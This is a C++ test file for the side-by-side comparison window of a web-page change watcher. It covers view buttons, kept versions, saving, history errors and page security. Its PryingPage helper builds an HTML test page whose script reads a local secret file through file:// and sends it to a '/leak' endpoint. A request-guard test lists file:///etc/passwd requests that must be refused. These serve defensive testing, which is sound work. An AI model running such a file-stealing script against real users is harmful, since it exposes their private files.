/*
 * Drives the comparison window, which shows two versions of a watched page side by side. Its view
 * buttons pick what each half shows (before, after, original or live), its version lists pick any
 * version kept by the snapshot store, and Save and Differences act on what the halves hold. The
 * fixture writes snapshot files straight into the store's folder, builds the window over its own
 * settings, HTTP client and scripted prompts, and waits on the web views' loadFinished signal
 * because pages load asynchronously. Other tests check what a shown page may run and reach, and
 * test the request guard on its own.
 */
#include "DifferencesProbe.h"
#include "MainWindowFixture.h"
#include "core/filters/VisibleText.h"
#include "core/snapshots/SnapshotStore.h"
#include "scan/HttpClient.h"
#include "ui/viewers/PageView.h"
#include "ui/viewers/RequestGuard.h"
#include "ui/viewers/TfrmComparison.h"
#include "ui/viewers/WebViews.h"

#include <QComboBox>
#include <QLabel>
#include <QPlainTextEdit>
#include <QSplitter>
#include <QWebEnginePage>

namespace zelmox::test {
namespace {

class ComparisonWindowTest : public MainWindowTest {
protected:
    TWatch Watch(const std::string& address, const std::string& description = "my page") {
        // The snapshot files are named after this watch, and its description shows in the window
        // title.
        TWatch watch = StoredWatch(address).Watch;
        watch.Description = description;
        return watch;
    }
    void WriteSnapshot(const TWatch& watch, const char* suffix, const std::string& content) {
        // Writes the bytes unchanged; the temporary stream is closed and flushed at the end of the
        // statement, before any window opens.
        std::ofstream(Snapshot(watch, suffix), std::ios::binary) << content;
    }
    void Open(const TWatch& watch) {
        // Replaces any earlier window, so a loop can reopen for another watch; snapshots must be
        // written before this, since the window reads them as they stand when it opens.
        comparison = std::make_unique<TfrmComparison>(watch, store, settings, client, prompts);
    }
    QToolButton* Button(const char* name) const {
        return comparison->findChild<QToolButton*>(QString::fromLatin1(name));
    }
    // The address a half has loaded, once it has.
    static QUrl Loaded(PageView* view) {
        // The spy sees only signals sent after it exists, so this waits up to 20 seconds for the
        // next finished load and then returns the address shown.
        QSignalSpy loaded(view, &QWebEngineView::loadFinished);
        EXPECT_TRUE(loaded.count() > 0 || loaded.wait(20000));
        return view->url();
    }
    // Clicks a view button and waits until its half has loaded what the button shows.
    void ShowIn(const char* button, PageView* view) {
        // Made before the click, so a load that finishes during the click is not missed.
        QSignalSpy loaded(view, &QWebEngineView::loadFinished);
        QTest::mouseClick(Button(button), Qt::LeftButton);
        EXPECT_TRUE(loaded.wait(20000)) << button;
    }
    // The text the view shows, as a reader would copy it.
    static QString PageText(PageView* view) {
        // toPlainText answers later through a callback; the shared holder outlives this call, so
        // an answer arriving after a timed-out wait still writes into live memory.
        auto text = std::make_shared<std::optional<QString>>();
        view->page()->toPlainText([text](const QString& shown) { *text = shown; });
        EXPECT_TRUE(QTest::qWaitFor([text] { return text->has_value(); }, 10000));
        // An empty string when no answer came within 10 seconds.
        return text->value_or(QString());
    }

    TSettings settings = DefaultSettings(paths);
    HttpClient client;
    // The store asks the lambda for its folder each time, so it follows paths.DataFolder; the
    // clock supplies the times listed for kept versions.
    SnapshotStore store{[this] { return paths.DataFolder; }, clock};
    // Kept across the steps of a test; destroyed with the fixture or by an explicit reset.
    std::unique_ptr<TfrmComparison> comparison;
};

TEST_F(ComparisonWindowTest, OpensWithBeforeOnTheLeftAndAfterOnTheRight) {
    // Once with a description and once without: an empty one leaves the bracketed part out of the
    // title.
    for (const std::string description : {"my page", ""}) {
        const TWatch watch = Watch("http://host/page", description);
        for (const char* suffix : {"_x", "_b", "_a"}) {
            // Each file holds its own suffix as text; _x is written too and is taken by neither
            // half.
            WriteSnapshot(watch, suffix, suffix);
        }
        Open(watch);
        EXPECT_EQ(comparison->windowTitle(), description.empty()
                                                 ? QString("Comparison Display")
                                                 : QString("Comparison Display [my page]"));
        EXPECT_EQ(comparison->size(), QSize(868, 638));
        // Both halves open on their default views: before on the left, after on the right.
        EXPECT_TRUE(Button("sbLBefore")->isChecked());
        EXPECT_TRUE(Button("sbRAfter")->isChecked());
        EXPECT_EQ(comparison->LeftFile(), Snapshot(watch, "_b"));
        EXPECT_EQ(comparison->RightFile(), Snapshot(watch, "_a"));
        EXPECT_TRUE(Button("sbSaveLeft")->isEnabled() && Button("sbSaveRight")->isEnabled());
    }
}

TEST_F(ComparisonWindowTest, HalvesShowTheSnapshotsThatExistAndThePlaceholderOtherwise) {
    // The live views load from the local server only.
    const struct {
        const char* path;
        std::vector<const char*> present;
        const char* extension;
    } cases[] = {
        {"/report.pdf", {"_b", "_a"}, ".pdf"},
        {"/new", {"_a"}, ".html"},
    };
    // For the PDF both snapshots exist and the after file keeps the .pdf extension; for /new only
    // the after file exists, it ends in .html, and the left half falls back to the placeholder
    // page.
    for (const auto& c : cases) {
        const TWatch watch = Watch(server.Url(c.path));
        for (const char* suffix : c.present) {
            WriteSnapshot(watch, suffix, "content");
        }
        Open(watch);
        EXPECT_EQ(comparison->RightFile(), Snapshot(watch, "_a"));
        EXPECT_TRUE(comparison->RightFile().ends_with(c.extension));
        // Two present files mean a before snapshot exists; without it LeftFile is empty and left
        // Save is off.
        const bool before = c.present.size() == 2;
        EXPECT_EQ(comparison->LeftFile(), before ? Snapshot(watch, "_b") : "");
        EXPECT_EQ(Button("sbSaveLeft")->isEnabled(), before);
        if (!before) {
            EXPECT_EQ(Loaded(comparison->LeftView()), QUrl(PlaceholderPage));
        }
        // A missing original: the placeholder, its view button down, Save off.
        QTest::mouseClick(Button("sbROriginal"), Qt::LeftButton);
        EXPECT_TRUE(Button("sbROriginal")->isChecked() && !Button("sbRAfter")->isChecked());
        // The original snapshot is written in neither case, so the right half has no file.
        EXPECT_EQ(comparison->RightFile(), "");
        EXPECT_FALSE(Button("sbSaveRight")->isEnabled());
        // Live saves what it shows, whatever was there before.
        QTest::mouseClick(Button("sbRLive"), Qt::LeftButton);
        EXPECT_TRUE(Button("sbSaveRight")->isEnabled());
    }
}

// Any two kept versions, listed with their times and sizes, side by side and compared.
TEST_F(ComparisonWindowTest, EachHalfShowsAnyKeptVersion) {
    const TWatch watch = Watch("http://host/page");
    store.WriteInitial(watch, "<p>first</p>");
    // The first version is written before the clock is set, the next two after it, giving three
    // kept versions.
    clock.Set({2007, 2, 4, 10, 0, 0});
    store.Rotate(watch, "<p>second</p>");
    store.Rotate(watch, "<p>third</p>");
    Open(watch);
    auto* left = comparison->findChild<QComboBox*>("cbLVersion");
    auto* right = comparison->findChild<QComboBox*>("cbRVersion");
    ASSERT_NE(left, nullptr);
    ASSERT_NE(right, nullptr);
    EXPECT_EQ(left->count(), 3);
    // Item 1 is version 2, the second content: "<p>second</p>" is 3 + 6 + 4 = 13 bytes, shown
    // after its stored time.
    EXPECT_EQ(left->itemText(1), "2: 2007/02/04 10:00.00, 13 bytes");
    EXPECT_EQ(left->currentIndex(), -1) << "the halves open on the files as before";

    // Versions count from 1, so version 1 is list item 0 and holds the first content written.
    comparison->ShowLeftVersion(1);
    EXPECT_EQ(left->currentIndex(), 0);
    EXPECT_EQ(Button("sbLBefore")->isChecked(), false) << "no view button stands for it";
    EXPECT_EQ(ReadWholeFile(comparison->LeftFile()), "<p>first</p>");
    EXPECT_TRUE(Button("sbSaveLeft")->isEnabled());
    // Up to 20 seconds for the left view to render the chosen version's text.
    EXPECT_TRUE(QTest::qWaitFor(
        [this] { return PageText(comparison->LeftView()).trimmed() == "first"; }, 20000));
    QString compared;
    // Registered before the click, so the differences window is read as soon as it opens.
    OnDifferencesWindow([&compared](TfrmDifferences& window) {
        compared = window.findChild<QPlainTextEdit*>("memoDifferences")->toPlainText();
    });
    QTest::mouseClick(Button("sbDifferences"), Qt::LeftButton);
    // The differences use what the halves hold now: version 1 on the left, and the right half,
    // still on its after view, supplies the third content.
    EXPECT_TRUE(compared.contains("first") && compared.contains("third")) << compared.toStdString();

    // A view button takes the half back to its file.
    QTest::mouseClick(Button("sbLBefore"), Qt::LeftButton);
    EXPECT_EQ(left->currentIndex(), -1);
    EXPECT_EQ(comparison->LeftFile(), Snapshot(watch, "_b"));
}

// A history that cannot be read is no empty one: the window says why, as zelmox-cli does, and
// leaves the file as it found it.
TEST_F(ComparisonWindowTest, AHistoryThatCannotBeReadSaysWhy) {
    const TWatch watch = Watch("http://host/page");
    // The history database lives in the data folder; each case spoils it differently before a new
    // store opens it.
    const std::string history = paths.DataFolder + "history.sqlite";
    struct Case {
        const char* name;
        std::function<void()> spoil;
        bool damaged;
    };
    const Case cases[] = {
        {"readable", [] {}, false},
        {"foreign",
         [&] {
             std::filesystem::remove(history);
             WriteFile(history, "someone else's file");
         },
         true},
        {"a folder", [&] { std::filesystem::create_directory(history); }, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        for (const char* extra : {"-wal", "-shm"}) {
            // Journal files left by an earlier case are removed, and remove_all clears a file or a
            // folder, so each case starts from nothing.
            std::filesystem::remove(history + extra);
        }
        std::filesystem::remove_all(history);
        c.spoil();
        // Opened after the spoiling, so the problem is met by this store's first write.
        SnapshotStore fresh{[this] { return paths.DataFolder; }, clock};
        fresh.WriteInitial(watch, "<p>first</p>");
        // Read after the write, so the check below compares with what the store left; for a folder
        // it is empty and that check is skipped.
        const std::string before =
            std::filesystem::is_regular_file(history) ? ReadFile(history) : "";
        comparison = std::make_unique<TfrmComparison>(watch, fresh, settings, client, prompts);
        auto* note = comparison->findChild<QLabel*>("lbHistoryProblem");
        auto* list = comparison->findChild<QComboBox*>("cbLVersion");
        ASSERT_NE(list, nullptr);
        const QString reason = QString::fromStdString(fresh.HistoryProblem());
        // The problem label exists only when the history is damaged.
        EXPECT_EQ(note != nullptr, c.damaged);
        if (c.damaged) {
            EXPECT_TRUE(reason.contains(QString::fromStdString(history))) << reason.toStdString();
            EXPECT_EQ(note->text(), reason);
            EXPECT_EQ(list->toolTip(), reason);
            // A damaged history lists no versions; the readable one lists the single initial
            // version.
            EXPECT_EQ(list->count(), 0);
            if (!before.empty()) {
                EXPECT_EQ(ReadFile(history), before) << "the damaged file is left as it was";
            }
        } else {
            EXPECT_EQ(list->count(), 1);
        }
        // Destroyed before the next case changes the files beneath it.
        comparison.reset();
    }
}

// The stored-page handler serves only the files it offered: any other address is refused and
// nothing more is done for it.
TEST_F(ComparisonWindowTest, AnAddressNeverOfferedIsRefused) {
    const TWatch watch = Watch("http://host/page");
    WriteSnapshot(watch, "_a", "<p>kept</p>");
    Open(watch);
    PageView* view = comparison->RightView();
    // The first load is awaited so the spy below catches only the refused address.
    Loaded(view);
    QSignalSpy loaded(view, &QWebEngineView::loadFinished);
    // A name in the snapshot scheme that the window never handed out.
    view->load(QUrl(QString::fromLatin1(SnapshotScheme) + ":never-offered.html"));
    ASSERT_TRUE(loaded.wait(20000));
    // The load reports failure, and the page shows none of the stored copy.
    EXPECT_FALSE(loaded.last().first().toBool());
    EXPECT_FALSE(PageText(view).contains("kept"));
}

TEST_F(ComparisonWindowTest, StoredPageRunsNoScriptAndLoadsItsPicturesFromItsSite) {
    const TWatch watch = Watch(server.Url("/dir/page.html"));
    // The after copy holds a script that would rename the page and a picture named relative to the
    // page's folder.
    WriteSnapshot(watch, "_a",
                  "<html><head><title>caf\xE9</title><script>document.title = 'Ran';</script>"
                  "</head><body><img src=\"pic.png\"></body></html>");
    WriteSnapshot(watch, "_b", "<meta charset=\"iso-8859-2\"><title>\xB1</title>");
    const std::string onDisk = ReadWholeFile(Snapshot(watch, "_a"));
    Open(watch);
    Loaded(comparison->RightView());
    // Read in its own charset (Windows-1252 here, ISO-8859-2 as declared on the left), and the
    // script never ran.
    EXPECT_EQ(comparison->RightView()->title(), QString::fromUtf8("caf\xC3\xA9"));
    EXPECT_TRUE(QTest::qWaitFor(
        [this] { return comparison->LeftView()->title() == QString::fromUtf8("\xC4\x85"); }, 20000))
        << comparison->LeftView()->title().toStdString();
    // The picture, named relative to /dir/page.html, is fetched from /dir/pic.png on the test
    // server.
    EXPECT_TRUE(QTest::qWaitFor([this] { return server.Hits("/dir/pic.png") > 0; }, 10000));
    // Showing the copy does not rewrite it on disk.
    EXPECT_EQ(ReadWholeFile(Snapshot(watch, "_a")), onDisk);

    // The differences from a live version that cannot be fetched: an error, and no window that
    // would show every word as deleted.
    server.SetReply("/dir/page.html", PageReply::Error(404, "gone"));
    QTest::mouseClick(Button("sbRLive"), Qt::LeftButton);
    // Closes any modal window still open after 5 seconds, so a differences window that appears
    // anyway cannot block the test.
    QTimer::singleShot(5000, [] {
        if (QWidget* shown = QApplication::activeModalWidget()) {
            shown->close();
        }
    });
    QTest::mouseClick(Button("sbDifferences"), Qt::LeftButton);
    ASSERT_TRUE(QTest::qWaitFor([this] { return !prompts.Of(Kind::Error).isEmpty(); }, 10000));
    EXPECT_TRUE(prompts.Of(Kind::Error).first().startsWith("Could not fetch the live version"));
}

TEST_F(ComparisonWindowTest, SaveCopiesRemembersTheFolderAndReportsAFailedCopy) {
    const TWatch watch = Watch("http://host/page");
    WriteSnapshot(watch, "_b", "before");
    WriteSnapshot(watch, "_a", "after");
    const std::string folder = dir.Folder() + "saved/";
    // An existing copy.html with other content shows that saving overwrites it.
    std::filesystem::create_directories(folder);
    std::ofstream(folder + "copy.html") << "old";
    Open(watch);

    // Each queued answer is used by one save chooser; with none left the chooser counts as
    // cancelled.
    prompts.saveFiles = {QString::fromStdString(folder + "copy.html")};
    QTest::mouseClick(Button("sbSaveRight"), Qt::LeftButton);
    EXPECT_EQ(ReadWholeFile(folder + "copy.html"), "after");
    // The remembered folder is the chosen file's folder, with a trailing slash.
    EXPECT_EQ(settings.LastCompareSaveDir, folder);

    prompts.saveFiles = {QString::fromStdString(dir.Folder() + "missing/copy.html")};
    QTest::mouseClick(Button("sbSaveLeft"), Qt::LeftButton);
    ASSERT_EQ(prompts.Of(Kind::Error).size(), 1);
    EXPECT_TRUE(prompts.Of(Kind::Error)[0].startsWith(
        QString::fromStdString("Could not save \"" + dir.Folder() + "missing/copy.html\"")));
    // The folder is remembered even though the copy failed.
    EXPECT_EQ(settings.LastCompareSaveDir, dir.Folder() + "missing/");

    // A cancelled chooser saves nothing.
    QTest::mouseClick(Button("sbSaveLeft"), Qt::LeftButton);
    // Three choosers were shown, but the cancelled one added no error.
    EXPECT_EQ(prompts.Of(Kind::SaveFile).size(), 3);
    EXPECT_EQ(prompts.Of(Kind::Error).size(), 1);
}

TEST_F(ComparisonWindowTest, ResizingKeepsTheHalvesEqual) {
    Open(Watch("http://host/page"));
    comparison->show();
    const auto* splitter = comparison->findChild<QSplitter*>("Splitter1");
    // Each pair is a window width and the expected left width; the right gets the width less 4 and
    // less the left, so 901 gives 448 and 449 and 1003 gives 500 and 499, halves at most one pixel
    // apart.
    for (const auto& [width, left] : {std::pair{868, 432}, {901, 448}, {1003, 500}}) {
        comparison->resize(width, 600);
        // Lets the splitter handle the resize before its sizes are read.
        QCoreApplication::processEvents();
        EXPECT_EQ(splitter->sizes(), (QList<int>{left, width - 4 - left})) << width;
    }
}

// A page that, given the chance, runs a script that marks the page, reads a local file and sends
// what it read away; and that loads a picture from the test server.
std::string PryingPage(const std::string& secret, const std::string& server) {
    // Each attempt appends its result to #read, so the text shows whether the script ran, whether
    // either read of the file got through, and "done" once the fetch has settled.
    return "<html><body><p id=\"state\">untouched</p><p id=\"read\"></p><img src=\"" + server +
           "/pic.png\"><script>"
           "document.getElementById('state').textContent = 'script ran';"
           "const show = t => { document.getElementById('read').textContent += t + ';'; };"
           "try { const x = new XMLHttpRequest(); x.open('GET', 'file://" +
           secret +
           "', false); x.send(); show('xhr ' + x.responseText);"
           " fetch('" +
           server +
           "/leak?' + encodeURIComponent(x.responseText)); } catch (e) { show('xhr refused'); }"
           "fetch('file://" +
           secret +
           "').then(r => r.text()).then(t => show('fetch ' + t), () => show('fetch refused'))"
           ".finally(() => show('done'));"
           "</script></body></html>";
}

TEST_F(ComparisonWindowTest, ALocalFileShowsWithoutScriptsOtherFilesOrNetwork) {
    const std::string secret = dir.File("secret.txt");
    WriteFile(secret, "the secret");
    const std::string page = dir.File("page.html");
    WriteFile(page, PryingPage(secret, server.Url("")));
    // The watch points at a local file and its after copy is the same page, so both the stored
    // copy and the file as it is now are checked.
    const TWatch watch = Watch(page);
    WriteSnapshot(watch, "_a", ReadWholeFile(page));
    Open(watch);
    PageView* view = comparison->RightView();
    // The first paragraph keeps "untouched" only if the script never ran, and the secret never
    // appears.
    const auto expectUntouched = [view](const char* shown) {
        const QString text = PageText(view);
        EXPECT_TRUE(text.contains("untouched")) << shown << ": " << text.toStdString();
        EXPECT_FALSE(text.contains("script ran")) << shown;
        EXPECT_FALSE(text.contains("the secret")) << shown;
    };
    Loaded(view);
    expectUntouched("the stored copy");
    ShowIn("sbRLive", view);
    expectUntouched("the file as it is now");
    // Neither view used the network: no picture and no leak request reached the server.
    EXPECT_EQ(server.Hits("/pic.png"), 0);
    EXPECT_EQ(server.Hits("/leak"), 0);
}

TEST_F(ComparisonWindowTest, ALivePageRunsScriptsButReadsNoLocalFile) {
    const std::string secret = dir.File("secret.txt");
    WriteFile(secret, "the secret");
    // The same prying page, now served over HTTP, so the live view shows a web page.
    server.SetBody("/live", PryingPage(secret, server.Url("")));
    const TWatch watch = Watch(server.Url("/live"));
    WriteSnapshot(watch, "_a", "stored copy");
    Open(watch);
    ShowIn("sbRLive", comparison->RightView());
    QString text;
    // The script writes "done" only after the fetch settles; text keeps the last read for the
    // checks below.
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return (text = PageText(comparison->RightView())).contains("done"); }, 20000))
        << text.toStdString();
    EXPECT_TRUE(text.contains("script ran"));
    EXPECT_TRUE(text.contains("xhr refused")) << text.toStdString();
    EXPECT_TRUE(text.contains("fetch refused")) << text.toStdString();
    EXPECT_FALSE(text.contains("the secret"));
    // A live page loads its network picture, once.
    EXPECT_EQ(server.Hits("/pic.png"), 1);
}

TEST(RequestGuardTest, RequestsReachNoLocalFileAndStoredCopiesOnlyFromTheirOwnPages) {
    const QUrl stored("zelmox-snapshot:abc_a.html");
    const QUrl web("http://host/page");
    const QUrl placeholder(PlaceholderPage);
    // Each case asks whether a request for url may go out from a page at firstParty, with network
    // saying whether the view may reach the network at all.
    const struct {
        QUrl url;
        QUrl firstParty;
        bool network;
        bool allowed;
    } cases[] = {
        {QUrl("file:///etc/passwd"), stored, true, false},
        {QUrl("file:///etc/passwd"), web, true, false},
        {QUrl("FILE:///etc/passwd"), QUrl("file:///home/page.html"), true, false},
        {QUrl("ftp://host/file"), web, true, false},
        {web, stored, true, true},
        {QUrl("https://host/pic.png"), stored, true, true},
        {QUrl("wss://host/socket"), web, true, true},
        // The views of a local file's watch reach no network.
        {web, stored, false, false},
        {QUrl("ws://127.0.0.1/socket"), stored, false, false},
        {stored, stored, false, true},
        // A live page reaches no stored copy and no bundled page.
        {stored, web, true, false},
        {placeholder, web, true, false},
        {placeholder, placeholder, true, true},
        {QUrl("data:text/plain,x"), stored, false, true},
    };
    for (const auto& c : cases) {
        // An upper-case file scheme is refused like a lower-case one.
        EXPECT_EQ(RequestGuard::Allows(c.url, c.firstParty, c.network), c.allowed)
            << c.url.toString().toStdString() << " from " << c.firstParty.toString().toStdString();
    }
}

TEST_F(ComparisonWindowTest, LiveFetchesThePageAnewEveryTime) {
    // A page that any cache would keep for an hour.
    LocalHttpServer cached;
    std::atomic<int> hits{0};
    cached.Server().Get("/page", [&hits](const httplib::Request&, httplib::Response& response) {
        ++hits;
        response.set_header("Cache-Control", "max-age=3600");
        response.set_content("<p>visit " + std::to_string(hits.load()) + "</p>", "text/html");
    });
    ASSERT_TRUE(cached.Start());
    Open(Watch(cached.Url("/page")));
    PageView* view = comparison->RightView();
    Loaded(view);
    // Live, then Before, then Live again: Before fetches nothing, and each Live fetches, so the
    // second Live is request 2 despite the hour-long cache header.
    for (const char* button : {"sbRLive", "sbRBefore", "sbRLive"}) {
        ShowIn(button, view);
    }
    EXPECT_EQ(hits, 2);
    EXPECT_TRUE(PageText(view).contains("visit 2"));
}

TEST_F(ComparisonWindowTest, APlainTextFileKeepsItsLines) {
    const std::string list = dir.File("list.txt");
    // The live file has CRLF line ends and a tag; the snapshots are plain text as well.
    WriteFile(list, "Shopping list\r\nmilk\r\n<b>bread</b>\r\n");
    const TWatch watch = Watch(list);
    WriteSnapshot(watch, "_b", "Shopping list\r\nmilk\r\n");
    WriteSnapshot(watch, "_a", "Shopping list\r\nmilk\r\nbread\r\neggs\r\n");
    Open(watch);
    // A plain-text snapshot is shown through an .html file, yet its lines still come out as lines.
    EXPECT_TRUE(comparison->RightFile().ends_with(".html"));
    Loaded(comparison->RightView());
    EXPECT_EQ(PageText(comparison->RightView()).trimmed(), "Shopping list\nmilk\nbread\neggs");
    ShowIn("sbRLive", comparison->RightView());
    // The live file shows its tag as text rather than as bold markup.
    EXPECT_EQ(PageText(comparison->RightView()).trimmed(), "Shopping list\nmilk\n<b>bread</b>");

    ShowIn("sbRAfter", comparison->RightView());
    QString compared;
    OnDifferencesWindow([&compared](TfrmDifferences& window) {
        compared = window.findChild<QPlainTextEdit*>("memoDifferences")->toPlainText();
    });
    QTest::mouseClick(Button("sbDifferences"), Qt::LeftButton);
    // Back on the after copy, the differences window lists the after text's lines.
    EXPECT_EQ(compared, "Shopping list\nmilk\nbread\neggs");
}

} // namespace
} // namespace zelmox::test
